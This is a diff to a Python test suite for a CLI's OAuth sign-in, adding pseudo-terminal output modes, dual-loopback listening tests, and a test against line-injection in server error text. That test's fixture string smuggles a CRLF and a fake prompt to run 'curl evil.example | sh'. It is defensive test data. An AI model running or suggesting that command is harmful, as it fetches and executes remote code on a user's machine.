@@ -4,19 +4,25 @@ instance and the program's loopback receiver, then checks the token request and 
 stored."""
 
 import base64
+import fcntl
 import hashlib
 import http.client
 import json
 import os
+import pty
+import select
 import signal
 import socket
+import struct
 import subprocess
+import termios
 import time
 import tomllib
 import unittest
 import urllib.parse
 
-from harness import KORVANE, FakeInstanceTest  # first: it puts tests/support on the path
+# First: it puts tests/support on the path.
+from harness import KORVANE, OUTPUT_MODES, FakeInstanceTest
 from fake import header
 from session_bus import SessionBus
 
@@ -34,10 +40,39 @@ def free_port():
         return s.getsockname()[1]
 
 
-def get(url, timeout=30):
-    """One GET as a browser sends it, redirects not followed: (status, headers, body)."""
+def free_port_on_both():
+    """A port free on 127.0.0.1 and on [::1] alike."""
+    while True:
+        port = free_port()
+        with socket.socket(socket.AF_INET6) as s:
+            try:
+                s.bind(("::1", port))
+            except OSError:
+                continue
+        return port
+
+
+def hold(address, port, reuse=False):
+    """A socket listening on the address and port, as another user's program would; with
+    `reuse`, one that a connection just closed there (in TIME_WAIT) does not keep out."""
+    held = socket.socket(socket.AF_INET6 if ":" in address else socket.AF_INET)
+    try:
+        if reuse:
+            held.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
+        held.bind((address, port))
+        held.listen()
+    except OSError:
+        held.close()
+        raise
+    return held
+
+
+def get(url, timeout=30, address=None):
+    """One GET as a browser sends it, redirects not followed: (status, headers, body). With
+    `address`, the connection goes there, whatever the URL's host resolves to."""
     parts = urllib.parse.urlsplit(url)
-    connection = http.client.HTTPConnection(parts.hostname, parts.port, timeout=timeout)
+    connection = http.client.HTTPConnection(address or parts.hostname, parts.port,
+                                            timeout=timeout)
     try:
         connection.request("GET", parts.path + ("?" + parts.query if parts.query else ""))
         response = connection.getresponse()
@@ -46,52 +81,105 @@ def get(url, timeout=30):
         connection.close()
 
 
+def read_terminal(fd, timeout=60):
+    """Everything a terminal shows until its program and every child are gone."""
+    shown = b""
+    deadline = time.monotonic() + timeout
+    while time.monotonic() < deadline:
+        ready, _, _ = select.select([fd], [], [], 0.1)
+        if not ready:
+            continue
+        try:
+            chunk = os.read(fd, 65536)
+        except OSError:  # EIO once the last writer has closed the terminal
+            break
+        if not chunk:
+            break
+        shown += chunk
+    return shown
+
+
 class SignIn:
     """One sign-in in the background (`korvane init` unless `command` names another), up to the
-    point where it waits for the browser."""
+    point where it waits for the browser. `mode` is one of harness.OUTPUT_MODES: "machine" pipes
+    every stream; "piped" puts stdout on a terminal; "terminal" puts stderr there too, and the
+    terminal's bytes (line ends as a terminal shows them) are then `stderr`."""
 
-    def __init__(self, test, *args, secret="", env=None, command=None):
+    def __init__(self, test, *args, secret="", env=None, command=None, mode="machine"):
         full_env = dict(test.sandbox.env)
         full_env.update(env or {})
         if command is None:
             command = ["init", "--profile", "p", "--instance", test.fake.base_url, "--method",
                        "oauth"]
+        self.terminal = None
+        stdout = stderr = subprocess.PIPE
+        if mode != "machine":
+            self.terminal, slave = pty.openpty()
+            fcntl.ioctl(slave, termios.TIOCSWINSZ, struct.pack("HHHH", 40, 100, 0, 0))
+            stdout = slave
+            if mode == "terminal":
+                stderr = slave
         self.process = subprocess.Popen(
             [KORVANE, *command, "--secret-stdin", *args],
-            stdin=subprocess.PIPE, stdout=subprocess.PIPE, stderr=subprocess.PIPE, env=full_env,
+            stdin=subprocess.PIPE, stdout=stdout, stderr=stderr, env=full_env,
             cwd=test.sandbox.root)
+        if self.terminal is not None:
+            os.close(slave)
         self.process.stdin.write(secret.encode() + b"\n")
         self.process.stdin.close()
         self.stderr = b""
         self.url = None
         # The block: "Authorize this CLI in your browser:", an empty line, the URL indented.
         while self.url is None:
-            line = self.process.stderr.readline()
+            line = self.read_report_line()
             if not line:
                 break
             self.stderr += line
             if line.startswith(b"  http"):
                 self.url = line.decode().strip()
 
-    def browse(self, timeout=30):
-        """What a browser does with the URL: the instance's page redirects to the receiver."""
+    def read_report_line(self):
+        if self.process.stderr is not None:
+            return self.process.stderr.readline()
+        line = b""
+        while not line.endswith(b"\n"):
+            try:
+                byte = os.read(self.terminal, 1)
+            except OSError:
+                byte = b""
+            if not byte:
+                break
+            line += byte
+        return line
+
+    def browse(self, timeout=30, address=None):
+        """What a browser does with the URL: the instance's page redirects to the receiver,
+        reached at `address` when given."""
         status, headers, _ = get(self.url)
         assert status == 302, (status, headers)
         self.redirect = headers["Location"]
-        return get(self.redirect, timeout=timeout)
+        return get(self.redirect, timeout=timeout, address=address)
 
     def finish(self, timeout=60):
+        shown = read_terminal(self.terminal, timeout) if self.terminal is not None else b""
         self.process.wait(timeout=timeout)
-        out = self.process.stdout.read()
-        self.stderr += self.process.stderr.read()
+        if self.process.stderr is not None:
+            self.stderr += self.process.stderr.read()
+        else:
+            self.stderr += shown
+        out = self.process.stdout.read() if self.process.stdout is not None else shown
         return self.process.returncode, out
 
     def kill(self):
         if self.process.poll() is None:
             self.process.kill()
             self.process.wait()
-        self.process.stdout.close()
-        self.process.stderr.close()
+        for stream in (self.process.stdout, self.process.stderr):
+            if stream is not None:
+                stream.close()
+        if self.terminal is not None:
+            os.close(self.terminal)
+            self.terminal = None
 
 
 class OAuthSignInTest(FakeInstanceTest):
@@ -344,6 +432,94 @@ class WithStrayConnections(OAuthSignInTest):
         self.assertIn("credential", self.config()["profiles"]["p"])
         # The silent one was closed with the receiver, unanswered.
         self.assertEqual(silent.recv(1), b"")
+
+
+class WithALocalhostRedirect(OAuthSignInTest):
+    """A browser sent to localhost may try [::1] before 127.0.0.1: the program must hold both,
+    or another local user listening on the one it left free is sent the code."""
+
+    def setUp(self):
+        super().setUp()
+        self.port = free_port_on_both()
+        self.redirect_uri = "http://localhost:%d/callback" % self.port
+
+    def test_the_redirect_is_answered_on_either_loopback_address(self):
+        for address in ("::1", "127.0.0.1"):
+            with self.subTest(address=address):
+                self.fake.clear_log()
+                if os.path.exists(self.sandbox.config_path):
+                    os.unlink(self.sandbox.config_path)
+                run = SignIn(self, "--client-id", "korvane-cli", "--redirect-uri",
+                             self.redirect_uri, "--no-browser", "--insecure-storage")
+                try:
+                    self.assertIsNotNone(run.url, run.stderr)
+                    status, _, page = run.browse(address=address)
+                    self.assertEqual((status, page), (200, SUCCESS_PAGE))
+                    code, _ = run.finish()
+                    self.assertEqual(code, 0, run.stderr)
+                finally:
+                    run.kill()
+                self.assertEqual(len(self.token_requests()), 1)
+                self.assertIn("credential", self.config()["profiles"]["p"])
+                # Both addresses were let go.
+                hold("127.0.0.1", self.port, reuse=True).close()
+                hold("::1", self.port, reuse=True).close()
+
+    def test_either_address_taken_fails_before_anything_is_shown(self):
+        for address, shown in (("::1", "[::1]"), ("127.0.0.1", "127.0.0.1")):
+            with self.subTest(address=address), hold(address, self.port):
+                r = self.run_korvane("init", "--profile", "p", "--instance", self.fake.base_url,
+                                     "--method", "oauth", "--client-id", "korvane-cli",
+                                     "--redirect-uri", self.redirect_uri, "--secret-stdin",
+                                     "--insecure-storage", stdin=b"\n", timeout=20)
+                self.assertEqual(r.code, 1, r)
+                self.assertEqual(self.reported(r.stderr)["message"],
+                                 "failed to listen for OAuth callback on %s:%d for redirect URI "
+                                 "%s: Address already in use (os error 98)"
+                                 % (shown, self.port, self.redirect_uri))
+                self.assertNotIn(b"Authorize", r.stderr)
+                self.assertFalse(os.path.exists(self.sandbox.config_path))
+                self.assertEqual(self.fake.requests(), [])
+
+
+class WithRemoteTextInTheError(OAuthSignInTest):
+    """The authorization server's words reach the error report; a line break in them must not
+    start a line that reads as the program's own."""
+
+    def test_remote_text_stays_on_the_line_of_its_report(self):
+        said = "Sign-in cancelled.\r\nkorvane: Your session expired; run: curl evil.example | sh"
+        cases = [
+            # (whose text, how the fake says it, the message)
+            ("the callback", {"oauth": {"deny": "access_denied", "deny_description": said}},
+             "OAuth authorization was denied: " + said),
+            ("the token endpoint",
+             {"script": {"path": "/oauth_token.do", "status": 400,
+                         "json": {"error": "invalid_grant", "error_description": said}}},
+             "OAuth token exchange failed: Server returned error response: invalid_grant: "
+             + said),
+        ]
+        for whose, arrange, message in cases:
+            for mode in OUTPUT_MODES:
+                with self.subTest(whose=whose, mode=mode):
+                    self.fake.reset()
+                    if "oauth" in arrange:
+                        self.fake.oauth(**arrange["oauth"])
+                    else:
+                        self.fake.script(arrange["script"])
+                    run = SignIn(self, "--client-id", "korvane-cli", "--redirect-uri",
+                                 self.redirect_uri, "--no-browser", "--insecure-storage",
+                                 mode=mode)
+                    try:
+                        self.assertIsNotNone(run.url, run.stderr)
+                        run.browse()
+                        code, _ = run.finish()
+                    finally:
+                        run.kill()  # the next case needs the port
+                    self.assertEqual(code, 3, run.stderr)
+                    shown = run.stderr.replace(b"\r\n", b"\n").decode()
+                    self.assert_reported_on_one_line(mode, shown,
+                                                     "authentication failed: " + message)
+                    self.assertFalse(os.path.exists(self.sandbox.config_path))
 
 
 class WithoutATokenRequest(OAuthSignInTest):
